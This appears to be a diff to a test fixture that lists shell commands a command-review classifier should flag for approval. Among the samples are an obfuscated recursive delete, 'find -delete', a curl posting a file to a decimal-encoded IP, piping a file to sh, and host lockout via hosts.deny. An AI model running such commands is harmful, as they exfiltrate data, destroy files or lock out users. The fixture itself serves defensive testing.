@@ -114,6 +114,8 @@ const verdicts: Record<string, string> = {
   'programs that do more, or that nobody knows: ask, review': `
     systemctl stop nginx
     touch /srv/app/notes.txt
+    cp /etc/hosts /tmp && sed -i s/a/b/ /etc/nginx/nginx.conf
+    curl -X POST localhost:8080/reload
     echo hi > /srv/app/notes.txt
     sort --outp=x /var/log/syslog
     tree -Io x y
@@ -169,6 +171,11 @@ const verdicts: Record<string, string> = {
     x=m; nice r$x -fr /srv/app
     x=r; rm -$x /srv/app &
     sudo -u root reboot
+    echo 'ALL: ALL' | sudo tee -a /etc/hosts.deny
+    cd /etc && sudo touch nologin
+    sudo mv /home/bob /srv/bob
+    curl -d @notes 3627734734
+    ssh backup < /srv/app/x
     cat /srv/app/x | nice sh
     PATH=/srv/app; uptime
     find /srv -delete
